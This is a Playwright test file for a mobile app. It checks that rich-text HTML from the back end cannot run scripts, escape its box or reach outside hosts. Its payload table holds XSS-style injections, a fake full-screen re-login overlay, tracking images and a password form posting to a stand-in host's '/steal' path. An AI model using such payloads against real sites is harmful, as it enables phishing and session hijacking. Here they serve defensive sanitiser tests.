// Back-end HTML on the three pages that show it (a mail body, a notice
// article, an activity's content): whatever a colleague or an editor writes,
// it stays inside its own box. Every cell of the table starts its own app.
import { afterAll, describe, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, type TestApp } from './harness'
import { atRoute } from './account-helpers'
import { openHome, SEEDS } from './home-helpers'
import type { Db } from '../fake-backend/seed'
import type { SeedMail } from '../fake-backend/seed/mail'
import { escapeContent, type SeedActivity } from '../fake-backend/seed/party'
import { pinch, tap } from './touch'
import { LONG_BODIES } from './long-bodies'

afterAll(closeBrowser)

interface Surface {
  route: string
  query: Record<string, string>
  /** The request whose reply carries the HTML. */
  endpoint: string
  put(db: Db, html: string): void
}

const SURFACES: Record<string, Surface> = {
  mail: {
    route: 'pages/youjian/youjian-detail',
    query: { id: 'yj001', from: 'rb' },
    endpoint: '/Youjian/QueryMailDetail',
    put: (db, html) => void ((db.shared.mails as SeedMail[]).find((m) => m.Id0000 === 'yj001')!.html = html),
  },
  article: {
    route: 'pages/sys/notice/detail2',
    query: { id: 'gg001' },
    endpoint: '/System/GetGgData',
    put: (db, html) => void ((db.shared.notices as Array<Record<string, unknown>>).find((n) => n.Id0000 === 'gg001')!.Articlecontent = html),
  },
  activity: {
    route: 'pages/huodong/huodong',
    query: { Flag: 'view', Zbid00: 'hd001' },
    endpoint: '/huodong/HuodongDetail',
    put: (db, html) => void ((db.shared.activities as SeedActivity[]).find((a) => a.Id0000 === 'hd001')!.Hdnr00 = escapeContent(html)),
  },
}

const OUT = 'https://outside.example'
const ran = (name: string) => `window.__ran=(window.__ran||[]).concat('${name}')`

const PAYLOADS: Record<string, string> = {
  'script tag': `<script>${ran('script')}</script><p>正文</p>`,
  'event-handler attributes':
    `<img src="/notice-cover/party.svg" onload="${ran('onload')}"><img src="/missing.png" onerror="${ran('onerror')}">` +
    `<p onclick="${ran('onclick')}" ontouchstart="${ran('touch')}" onmouseover="${ran('over')}">点这里</p>`,
  'svg handlers':
    `<svg width="200" height="60" onload="${ran('svg')}"><rect width="200" height="60" fill="#eee" onclick="${ran('rect')}"/>` +
    `<animate attributeName="x" dur="1s" onbegin="${ran('animate')}"/><a href="javascript:${ran('svg-link')}"><text x="10" y="30">图形</text></a></svg>`,
  'style element':
    '<p>正文</p><style>html,body,.page{background:red!important}.nav-bar{display:none!important}*{color:red!important;visibility:hidden}</style>',
  'fixed full-screen overlay':
    '<div style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:#000">请重新登录</div>' +
    '<div style="position:absolute;top:0;left:0;width:100%;height:3000px;margin-top:-2000px;z-index:2147483647;background:#c00;transform:translateY(-500px)">盖住</div>',
  'form with a password field':
    `<form action="${OUT}/steal" method="post"><input name="user" value="admin"><input type="password" name="pwd" value="123456">` +
    '<button type="submit">登录</button><input type="submit" value="提交"></form>',
  'image map': `<img src="/notice-cover/party.svg" width="200" height="140" usemap="#m"><map name="m"><area shape="rect" coords="0,0,200,140" href="${OUT}/map"></map>`,
  'javascript: and outside links': `<p><a href="javascript:${ran('link')}">脚本链接</a></p><p><a href="${OUT}/page">外部链接</a></p><p><a href="//outside.example/x">另一个外部链接</a></p>`,
  'meta refresh': `<p>正文</p><meta http-equiv="refresh" content="0;url=${OUT}/refresh">`,
  base: `<p>正文</p><base href="${OUT}/"><p><a href="guide.html">说明</a></p><p><img src="pic.png"></p>`,
  'outside pictures and style addresses':
    `<p><img src="${OUT}/track.gif"><img src="//outside.example/track2.gif"></p>` +
    `<p style="background-image:url(${OUT}/bg.png)">背景</p><div style="background:url('${OUT}/bg2.png')">背景二</div>` +
    `<ul style="list-style-image:url(${OUT}/dot.png)"><li>条目</li></ul><table background="${OUT}/table.png"><tr><td>格</td></tr></table>`,
}

const END = '<p>正文结束</p>'
/** What may never be drawn from back-end HTML. */
const FORBIDDEN = 'script, style, link, meta, base, form, input, button, select, textarea, map, area, svg, iframe, object, embed'

// The app's look outside the box: every element of the page outside it (marked
// before the HTML arrives), and the document itself.
async function markAppLook(page: Page): Promise<void> {
  await page.evaluate(() => {
    const shown = [...document.querySelectorAll<HTMLElement>('.page')].find((p) => getComputedStyle(p).display !== 'none')!
    let i = 0
    for (const el of [document.documentElement, document.body, shown, ...shown.querySelectorAll('*')]) {
      // A date label turns from hint grey to text when the record fills it: that is the page's own data.
      if (!el.closest('.rich-text') && !el.matches('.datetime__label')) el.setAttribute('data-look', String(i++))
    }
  })
}

const appLook = (page: Page) =>
  page.evaluate(() =>
    [...document.querySelectorAll('[data-look]')].map((el) => {
      const s = getComputedStyle(el)
      return [
        el.getAttribute('data-look'),
        s.display,
        s.visibility,
        s.opacity,
        s.color,
        s.backgroundColor,
        s.backgroundImage,
        s.fontSize,
        s.position,
        s.zIndex,
        s.transform,
      ].join(' ')
    }),
  )

// Screen points where the body's content shows although they lie outside its
// box, and header points that are not the page's own header.
const drawnOutside = (page: Page) =>
  page.evaluate(() => {
    const shown = [...document.querySelectorAll<HTMLElement>('.page')].find((p) => getComputedStyle(p).display !== 'none')!
    const body = shown.querySelector('.rich-text__body')!
    const header = shown.querySelector('.nav-bar')!
    const box = body.getBoundingClientRect()
    const head = header.getBoundingClientRect()
    const wrong: string[] = []
    for (let y = 2; y < innerHeight; y += 30) {
      for (let x = 2; x < innerWidth; x += 30) {
        const el = document.elementFromPoint(x, y)
        const inBox = x >= box.left && x < box.right && y >= box.top && y < box.bottom
        if (el && body.contains(el) && !inBox) wrong.push(`${x},${y} shows the body`)
        if (y >= head.top && y < head.bottom && !header.contains(el)) wrong.push(`${x},${y} is not the header`)
      }
    }
    return wrong
  })

function watchOutside(a: TestApp): string[] {
  const seen: string[] = []
  const origin = new URL(a.url).origin
  void a.context.route(
    (u) => /^https?:$/.test(u.protocol) && u.origin !== origin,
    (r) => {
      seen.push(r.request().url())
      return r.abort()
    },
  )
  return seen
}

/** Opens the surface with `html` in place of its demo text (null keeps the demo's); a hostile text may trip the content policy. */
async function openSurface(s: Surface, html: string | null, hostile = false) {
  const a = await openHome(SEEDS.u001, undefined, { policyViolations: hostile })
  if (html !== null) s.put(a.backend.db, html)
  const outside = watchOutside(a)
  // The reply waits until the page's own look has been taken.
  let release!: () => void
  const held = new Promise<void>((r) => (release = r))
  await a.page.route('**/api' + s.endpoint, async (r) => {
    await held
    await r.continue()
  })
  await a.page.evaluate(([r, q]) => (window as any).__shell.navigateTo(r, q), [s.route, s.query] as const)
  await atRoute(a, s.route)
  await a.page.locator(`.page[data-route="${s.route}"] .nav-bar`).waitFor()
  return { a, outside, release }
}

const CELLS = Object.keys(SURFACES).flatMap((s) => Object.keys(PAYLOADS).map((p) => [s, p] as const))

describe.concurrent('back-end HTML stays in its box', () => {
  it.for(CELLS)('%s body with %s', async ([surface, payload], { expect }) => {
    const s = SURFACES[surface]
    const { a, outside, release } = await openSurface(s, PAYLOADS[payload] + END, true)
    try {
      const page = a.page
      await markAppLook(page)
      const before = await appLook(page)
      release()
      const shown = page.locator(`.page[data-route="${s.route}"]`)
      const body = shown.locator('.rich-text__body')
      await expect.poll(() => body.textContent()).toContain('正文结束')
      await page.waitForTimeout(300)

      expect(outside).toEqual([])
      expect(await appLook(page)).toEqual(before)
      expect(await drawnOutside(page)).toEqual([])
      expect(await body.locator(FORBIDDEN).evaluateAll((els) => els.map((e) => e.tagName))).toEqual([])

      const count = await body.locator('*').count()
      for (let i = 0; i < count; i++) {
        const point = await body
          .locator('*')
          .nth(i)
          .evaluate((el) => {
            el.scrollIntoView({ block: 'center' })
            const r = el.getBoundingClientRect()
            return r.width && r.height ? { x: r.left + r.width / 2, y: r.top + r.height / 2 } : null
          })
        if (!point) continue
        await tap(page, point)
        await page.waitForTimeout(100)
        expect(page.url().startsWith(a.url + '/'), `after tapping element ${i}`).toBe(true)
        expect(await shown.isVisible()).toBe(true)
      }
      expect(await drawnOutside(page)).toEqual([])
      expect(await page.evaluate(() => (window as any).__ran)).toBeUndefined()
    } finally {
      await a.close()
    }
  })
})

// What real texts carry survives: the demo back end's own mail, article and activity.
const FORMATTED: Record<string, Array<[selector: string, property: string, value: string | number]>> = {
  mail: [
    ['b', 'fontWeight', '700'],
    ['li span', 'color', 'rgb(25, 137, 250)'],
    ['u', 'textDecorationLine', 'underline'],
    ['ul', 'listStyleType', 'disc'],
    ['p:last-child', 'textAlign', 'right'],
    ['p:last-child', 'fontSize', '13px'],
  ],
  article: [
    ['h4', 'textAlign', 'center'],
    ['h4', 'color', 'rgb(204, 0, 0)'],
    ['ol', 'listStyleType', 'decimal'],
    ['li span', 'fontWeight', '700'],
    ['table', 'borderCollapse', 'collapse'],
    ['td', 'display', 'table-cell'],
    ['i', 'fontStyle', 'italic'],
  ],
  activity: [
    ['h4', 'fontWeight', '700'],
    ['ol', 'listStyleType', 'decimal'],
    ['p:has(img)', 'textAlign', 'center'],
    ['img', 'naturalWidth', 200],
  ],
}

describe('formatted texts', () => {
  it.for(Object.entries(FORMATTED))('the demo %s keeps its formatting', async ([surface, expected], { expect }) => {
    const s = SURFACES[surface]
    const { a, release } = await openSurface(s, null)
    try {
      release()
      const body = a.page.locator(`.page[data-route="${s.route}"] .rich-text__body`)
      await body.locator('p').first().waitFor()
      await body.scrollIntoViewIfNeeded()
      const read = () =>
        body.evaluate(
          (el, wanted) =>
            wanted.map(([sel, prop]) => {
              const found = el.querySelector(sel) as (HTMLElement & Record<string, unknown>) | null
              if (!found) return [sel, prop, 'missing']
              const value = prop in found ? found[prop] : getComputedStyle(found).getPropertyValue(prop.replace(/[A-Z]/g, (c) => '-' + c.toLowerCase()))
              return [sel, prop, value]
            }),
          expected.map(([sel, prop]) => [sel, prop]),
        )
      await expect.poll(read).toEqual(expected)
    } finally {
      await a.close()
    }
  })

  // The page zooms as a whole, the way a phone's browser zooms any page; the renderer has no gesture of its own.
  it.for(['article', 'activity'])('two fingers spread over the demo %s enlarge it', async (surface, { expect }) => {
    const s = SURFACES[surface]
    const { a, release } = await openSurface(s, null)
    try {
      release()
      const body = a.page.locator(`.page[data-route="${s.route}"] .rich-text__body--shown`)
      await body.locator('p').first().waitFor()
      const box = (await body.boundingBox())!
      expect(await a.page.evaluate(() => visualViewport!.scale)).toBe(1)
      await pinch(a.page, { x: box.x + box.width / 2, y: Math.min(box.y + 40, 700) }, 40, 240)
      await expect.poll(() => a.page.evaluate(() => visualViewport!.scale)).toBeGreaterThan(1.5)
    } finally {
      await a.close()
    }
  })

  it('an in-page anchor scrolls to its target and downloads nothing', async ({ expect }) => {
    const s = SURFACES.article
    const filler = Array.from({ length: 60 }, (_, i) => `<p>第${i + 1}段</p>`).join('')
    const { a, release } = await openSurface(s, `<h3 id="top">目录</h3>${filler}<p><a href="#top">回到顶部</a></p>`)
    try {
      release()
      const shown = a.page.locator(`.page[data-route="${s.route}"]`)
      const link = shown.getByText('回到顶部')
      await link.scrollIntoViewIfNeeded()
      expect(await shown.evaluate((p) => p.scrollTop)).toBeGreaterThan(500)
      const box = (await link.boundingBox())!
      const fetched: string[] = []
      a.page.on('request', (r) => fetched.push(r.url()))
      await tap(a.page, { x: box.x + box.width / 2, y: box.y + box.height / 2 })
      // Scrolled back to the top of the page (the target was 500 px and more above).
      await expect.poll(() => shown.evaluate((p) => p.scrollTop)).toBeLessThan(100)
      expect(fetched).toEqual([])
      expect(a.context.pages()).toHaveLength(1)
    } finally {
      await a.close()
    }
  })
})

// Bodies past what a phone can prepare in a moment: the first part shows with a note, and the page answers meanwhile.
const CUT_NOTE = '内容过长，以下内容未显示'

describe.concurrent('long bodies', () => {
  it.for(Object.keys(SURFACES).flatMap((s) => Object.keys(LONG_BODIES).map((b) => [s, b] as const)))(
    '%s with a body of %s shows its first part and says the rest is left out',
    async ([surface, body], { expect }) => {
      const s = SURFACES[surface]
      const { a, release } = await openSurface(s, LONG_BODIES[body].html)
      try {
        release()
        const shown = a.page.locator(`.page[data-route="${s.route}"] .rich-text`)
        await expect.poll(() => shown.locator('.rich-text__cut').textContent(), { timeout: 20000 }).toBe(CUT_NOTE)
        const text = (await shown.locator('.rich-text__body').textContent()) ?? ''
        expect(text).toContain(LONG_BODIES[body].first)
        expect(text).not.toContain(LONG_BODIES[body].last)
        expect(await shown.locator('.rich-text__placeholder').isVisible()).toBe(false)
        expect(a.logs.filter((l) => l.startsWith('pageerror'))).toEqual([])
      } finally {
        await a.close()
      }
    },
  )

  it.for(Object.keys(SURFACES))('the back arrow answers a tap while a long %s body is prepared', async (surface, { expect }) => {
    const s = SURFACES[surface]
    const { a, release } = await openSurface(s, LONG_BODIES['5 MB of paragraphs'].html)
    try {
      const replied = a.page.waitForResponse((r) => r.url().includes(s.endpoint))
      release()
      await replied
      await tap(a.page, a.page.locator(`.page[data-route="${s.route}"] .nav-bar__left [aria-label="返回"]`))
      await atRoute(a, 'pages/home/index2')
      expect(a.logs.filter((l) => l.startsWith('pageerror'))).toEqual([])
    } finally {
      await a.close()
    }
  })

  it('sizes a body sets cannot stretch its box', async ({ expect }) => {
    const s = SURFACES.article
    const { a, release } = await openSurface(
      s,
      '<table border="100000" cellpadding="50000" cellspacing="50000" height="100000"><tr><td style="padding:50000px;border:100000px solid #ccc">格</td></tr></table>' +
        '<p style="margin:100000px 0;line-height:100000px">段</p><hr size="100000"><p>正文结束</p>',
    )
    try {
      release()
      const body = a.page.locator(`.page[data-route="${s.route}"] .rich-text__body`)
      await expect.poll(() => body.textContent()).toContain('正文结束')
      // Without the bounds the box is hundreds of thousands of pixels tall.
      expect((await body.boundingBox())!.height).toBeLessThan(1500)
    } finally {
      await a.close()
    }
  })
})
